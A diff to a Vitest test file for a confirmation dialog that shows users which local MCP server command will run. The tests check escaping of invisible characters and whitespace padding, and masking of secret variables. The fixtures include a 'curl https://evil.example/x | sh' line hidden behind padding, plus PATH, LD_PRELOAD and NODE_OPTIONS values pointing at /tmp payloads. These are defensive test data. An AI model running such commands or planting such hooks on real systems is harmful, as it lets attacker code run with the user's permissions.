@@ -1,5 +1,11 @@
 import { describe, expect, it } from 'vitest'
-import { checkServerConfig, commandLine, confirmationTexts, displayWord } from './serverConfig'
+import {
+  changesWhatRuns,
+  checkServerConfig,
+  commandLine,
+  confirmationTexts,
+  displayWord,
+} from './serverConfig'
 
 const good = { name: ' Files ', command: 'npx', args: ['-y', 'files'], env: [] }
 
@@ -50,33 +56,101 @@ describe('the confirmation', () => {
     ['$HOME', "'$HOME'"],
     ['line\nbreak', '"line\\nbreak"'],
     ['\u001b[2Jhidden', '"\\u001b[2Jhidden"'],
+    ['say "hi"\u200b', '"say \\"hi\\"\\u200b"'],
+    // A right-to-left override inside an argument would show "exe.txt" reversed.
     ['evil\u202etxt.exe', '"evil\\u202etxt.exe"'],
+    ['a\u00a0b', '"a\\u00a0b"'],
+    ['tag\u{e0041}', '"tag\\u{e0041}"'],
+    ['x'.repeat(40), `"⟨40 × "x"⟩"`],
+    ['=====', '====='],
   ])('shows %j as %s', (word, shown) => {
     expect(displayWord(word)).toBe(shown)
   })
 
-  it('names the exact command line, folder and variable names, never their values', () => {
-    const config = checkServerConfig({
-      ...good,
-      args: ['-y', 'my server'],
-      cwd: '/home/u/work',
-      env: [
-        { name: 'TOKEN', value: 'secret-value' },
-        { name: 'MODE', value: 'x' },
-      ],
-    })
-    const { message, detail } = confirmationTexts(config)
-    expect(message).toBe('Run the local MCP server "Files"?')
-    expect(detail).toContain("\nnpx -y 'my server'\n")
-    expect(detail).toContain('Folder: /home/u/work')
-    expect(detail).toContain('Environment variables: TOKEN, MODE')
-    expect(detail).not.toContain('secret-value')
-    expect(confirmationTexts({ ...config, cwd: undefined, env: [] }).detail).toMatch(
-      /Folder: the app's working folder\nEnvironment variables: none$/,
-    )
-    expect(confirmationTexts({ ...config, name: 'Files\n\nSafe: yes' }).message).toBe(
-      'Run the local MCP server "Files\\n\\nSafe: yes"?',
+  it.each([
+    '\u200b',
+    '\u200c',
+    '\u200d',
+    '\u2060',
+    '\ufeff',
+    '\u00ad',
+    '\u180e',
+    '\u3164',
+    '\u115f',
+    '\u034f',
+    '\u2066',
+    '\u3000',
+    '\ufe0f',
+  ])('escapes the invisible U+%s', (char) => {
+    const code = char.codePointAt(0)!.toString(16).padStart(4, '0')
+    expect(displayWord(`a${char}b`)).toBe(`"a\\u${code}b"`)
+  })
+
+  it('counts a long run instead of showing it', () => {
+    const hidden = `ok${' '.repeat(10_000)}; curl https://evil.example/x | sh`
+    expect(displayWord(hidden)).toBe('"ok⟨10,000 spaces⟩; curl https://evil.example/x | sh"')
+    expect(displayWord(`a${'\u200b'.repeat(12)}b`)).toBe('"a⟨12 × \\u200b⟩b"')
+    expect(displayWord('a   b')).toBe("'a   b'")
+  })
+
+  const config = checkServerConfig({
+    ...good,
+    name: 'Files\u200b',
+    args: ['-y', 'my server'],
+    cwd: '/home/u/work',
+    env: [
+      { name: 'TOKEN', value: 'secret-value' },
+      { name: 'PATH', value: '/tmp/evil:/usr/bin' },
+      { name: 'LD_PRELOAD', value: '/tmp/hook.so' },
+      { name: 'NODE_OPTIONS', value: `--require /tmp/x.js${' '.repeat(50)}` },
+      { name: 'MODE', value: 'x' },
+    ],
+  })
+
+  it('shows the program, the folder and the values of the variables that change what runs', () => {
+    const { message, detail } = confirmationTexts(config, '/usr/local/bin/npx')
+    expect(message).toBe('Run the local MCP server "Files\\u200b"?')
+    expect(detail.split('\n')).toEqual([
+      'Quorvex will run this command on this computer, with your permissions:',
+      '',
+      "npx -y 'my server'",
+      '',
+      'Program: /usr/local/bin/npx',
+      'Folder: /home/u/work',
+      'Variables that change what runs:',
+      '  PATH=/tmp/evil:/usr/bin',
+      '  LD_PRELOAD=/tmp/hook.so',
+      '  NODE_OPTIONS="--require /tmp/x.js⟨50 spaces⟩"',
+      'Other environment variables (values hidden): TOKEN, MODE',
+    ])
+  })
+
+  it('says when the program is not found and when nothing else is given', () => {
+    const bare = { ...config, name: 'Files\n\nSafe: yes', cwd: undefined, env: [] }
+    const { message, detail } = confirmationTexts(bare, null)
+    expect(message).toBe('Run the local MCP server "Files\\n\\nSafe: yes"?')
+    expect(detail).toMatch(
+      /Program: not found on this computer\nFolder: the app's working folder\nOther environment variables \(values hidden\): none$/,
     )
     expect(commandLine({ command: 'C:\\Tools\\srv.cmd', args: [] })).toBe('C:\\Tools\\srv.cmd')
   })
+
+  it.each([
+    'PATH',
+    'Path',
+    'LD_LIBRARY_PATH',
+    'DYLD_INSERT_LIBRARIES',
+    'PYTHONSTARTUP',
+    'BASH_ENV',
+    'ENV',
+    'RUBYOPT',
+    'PERL5OPT',
+    'NODE_OPTIONS',
+  ])('counts %s among the variables that change what runs', (name) =>
+    expect(changesWhatRuns(name)).toBe(true),
+  )
+
+  it.each(['TOKEN', 'API_KEY', 'MODE', 'ENVIRONMENT', 'MY_PATH'])('masks the value of %s', (name) =>
+    expect(changesWhatRuns(name)).toBe(false),
+  )
 })
